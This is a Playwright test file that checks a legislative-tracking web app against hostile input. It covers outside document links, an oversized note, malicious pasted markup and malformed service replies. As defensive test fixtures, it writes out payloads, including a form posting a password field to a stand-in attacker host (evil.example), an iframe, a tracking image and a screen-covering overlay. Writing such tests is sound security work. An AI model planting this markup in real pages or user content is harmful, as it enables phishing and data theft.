import type { Page } from '@playwright/test';
import type { SampleService } from '../sample-service/service';
import { expect, fieldValues, signInAs, test } from './fixtures';
import { settled, tap, typeInto, wheelAndTap } from './person';

// What a hostile page, link or collaborator can do to the app in a browser: an outside link
// to the document viewer frames nothing, a huge note cannot freeze the notes editor, pasted
// markup is cleaned, and a note emptied in the editor is deleted.

const LEGISLATOR_LIST = '/legislator-list?legislator_list_id=201';
const tab = (page: Page, name: string) => page.getByRole('tab', { name });

function setMemberNote(service: SampleService, index: number, note: string) {
  const lists = service.state.member_lists as { id: string; members: { note: string }[] }[];
  lists.find((l) => l.id === '201')!.members[index].note = note;
}

async function openNoteEditor(page: Page, member: string) {
  await wheelAndTap(page.getByRole('button', { name: `Edit Note on ${member}` }));
  const dialog = page.getByRole('dialog', { name: `Edit note on ${member}` });
  await expect(dialog).toBeVisible();
  await settled(dialog.getByRole('button', { name: 'Cancel' }));
  return dialog;
}

async function savedNotes(service: SampleService): Promise<string[]> {
  return service
    .posts('quorvane_edit_legislator_list_details')
    .flatMap((edit) => fieldValues(edit.fields, 'leg_note'));
}

test.describe('the document viewer opens only what the app opened', () => {
  test('an outside link to a document address opens the tabs and frames nothing', async ({
    page,
    context,
    service,
    baseURL,
  }) => {
    await signInAs(context, service, baseURL);
    await page.goto(`/document?url=${encodeURIComponent('https://evil.example/login')}`);
    await expect(tab(page, 'My Bills')).toBeVisible();
    await expect(page.locator('iframe')).toHaveCount(0);
    expect(page.url()).not.toContain('evil');
  });

  test('signed out, an outside document address opens sign-in', async ({ page }) => {
    await page.goto(`/sign-in/document?url=${encodeURIComponent('https://evil.example/')}`);
    await expect(page.getByText('Forgot password')).toBeVisible();
    await expect(page.locator('iframe')).toHaveCount(0);
  });

  test('a page the app opened keeps its address out of the address bar and the history', async ({
    page,
  }) => {
    await page.goto('/sign-in');
    await tap(page.getByText('Forgot password'));
    await expect(page.locator('iframe')).toHaveAttribute('src', /\/lostpassword\/$/);
    expect(new URL(page.url()).pathname).toBe('/sign-in/document');
    expect(page.url()).not.toContain('lostpassword');
    const history = await page.evaluate(() => JSON.stringify(window.history.state));
    expect(history).not.toContain('lostpassword');

    // A reload has no record of what was opened: it returns to the page beneath.
    await page.reload();
    await expect(page.getByText('Forgot password')).toBeVisible();
    await expect(page.locator('iframe')).toHaveCount(0);
  });
});

test.describe('the notes editor of a legislator list', () => {
  test.beforeEach(async ({ context, service, baseURL }) => {
    await signInAs(context, service, baseURL);
  });

  test('a 1 MB note opens read-only with a notice, and can be replaced', async ({
    page,
    service,
  }) => {
    setMemberNote(service, 1, `<p>Start</p>${'<b>never closed '.repeat(70_000)}`);
    await page.goto(LEGISLATOR_LIST);
    await expect(page.getByText('Maria Alvarez Ortiz')).toBeVisible();
    const dialog = await openNoteEditor(page, 'Tom Berger');
    await expect(dialog.getByText(/This note is too long to edit here/)).toBeVisible();
    await expect(dialog.getByRole('button', { name: 'Save' })).toBeDisabled();

    await tap(dialog.getByRole('button', { name: 'Replace with a new note' }));
    await typeInto(dialog.getByRole('textbox', { name: 'Note' }), 'A fresh note');
    await tap(dialog.getByRole('button', { name: 'Save' }));
    await expect(dialog).toBeHidden();
    expect(await savedNotes(service)).toEqual(['A fresh note']);
  });

  test('a note cleared in the editor is deleted', async ({ page, service }) => {
    await page.goto(LEGISLATOR_LIST);
    const dialog = await openNoteEditor(page, 'Maria Alvarez Ortiz');
    await typeInto(dialog.getByRole('textbox', { name: 'Note' }), '');
    await tap(dialog.getByRole('button', { name: 'Save' }));
    await expect(dialog).toBeHidden();
    expect(await savedNotes(service)).toEqual(['delete_me']);
    await expect(page.getByText('follow up by e-mail')).toHaveCount(0);
  });

  test('pasted markup is cleaned before it goes in, and again on save', async ({
    page,
    context,
    service,
    baseURL,
  }) => {
    await context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: baseURL });
    await page.goto(LEGISLATOR_LIST);
    const dialog = await openNoteEditor(page, 'Tom Berger');
    const note = dialog.getByRole('textbox', { name: 'Note' });
    await tap(note);
    // What another page put on the clipboard.
    await page.evaluate(async () => {
      const html =
        '<p>Pasted</p><iframe src="/lostpassword/"></iframe><img src="/track.gif">' +
        '<form action="https://evil.example"><input name="pw"></form>' +
        '<a href="data:text/html,x">data link</a>' +
        '<div style="position:fixed;inset:0;background:red">cover</div>';
      await navigator.clipboard.write([
        new ClipboardItem({
          'text/html': new Blob([html], { type: 'text/html' }),
          'text/plain': new Blob(['Pasted'], { type: 'text/plain' }),
        }),
      ]);
    });
    await page.keyboard.press('ControlOrMeta+V');
    await expect(note).toContainText('Pasted');
    for (const tag of ['iframe', 'img', 'form', 'input', '[style]', 'a[href^="data:"]']) {
      await expect(note.locator(tag)).toHaveCount(0);
    }
    await tap(dialog.getByRole('button', { name: 'Save' }));
    await expect(dialog).toBeHidden();
    const [saved] = await savedNotes(service);
    expect(saved).toContain('Pasted');
    expect(saved).not.toMatch(/iframe|img|form|input|style|data:/);
  });
});

test.describe('one odd value in a reply', () => {
  test.beforeEach(async ({ context, service, baseURL }) => {
    await signInAs(context, service, baseURL);
  });

  // A list holding an object whose toString is no function: String() on it throws.
  const odd = () => [{ toString: 1 }];

  // The reply of a hostile service: the sample's calendars with every bill's identifiers odd.
  async function oddCalendarBills(page: Page) {
    await page.route(/\/json-api\/\?calendar-state=/, async (route) => {
      const reply = await route.fetch();
      const calendars = (await reply.json()) as { bills?: { bills?: object[] } }[];
      for (const calendar of calendars) {
        for (const bill of calendar.bills?.bills ?? []) {
          Object.assign(bill, { id: odd(), bill_id: odd(), session: odd(), state: odd() });
        }
      }
      await route.fulfill({ response: reply, json: calendars });
    });
  }

  test('on the Calendar tab leaves the tabs and the side menu working', async ({ page }) => {
    await oddCalendarBills(page);
    await page.goto('/calendar');
    await expect(tab(page, 'Calendar')).toHaveAttribute('aria-selected', 'true');
    await page.waitForTimeout(500);
    await expect(page.getByText('Something went wrong.')).toHaveCount(0);
    await tap(tab(page, 'My Topics'));
    await expect(tab(page, 'My Topics')).toHaveAttribute('aria-selected', 'true');
    await tap(page.getByRole('button', { name: 'Menu' }).locator('visible=true'));
    await expect(page.getByRole('button', { name: 'Legislators' }).first()).toBeInViewport();
  });
});
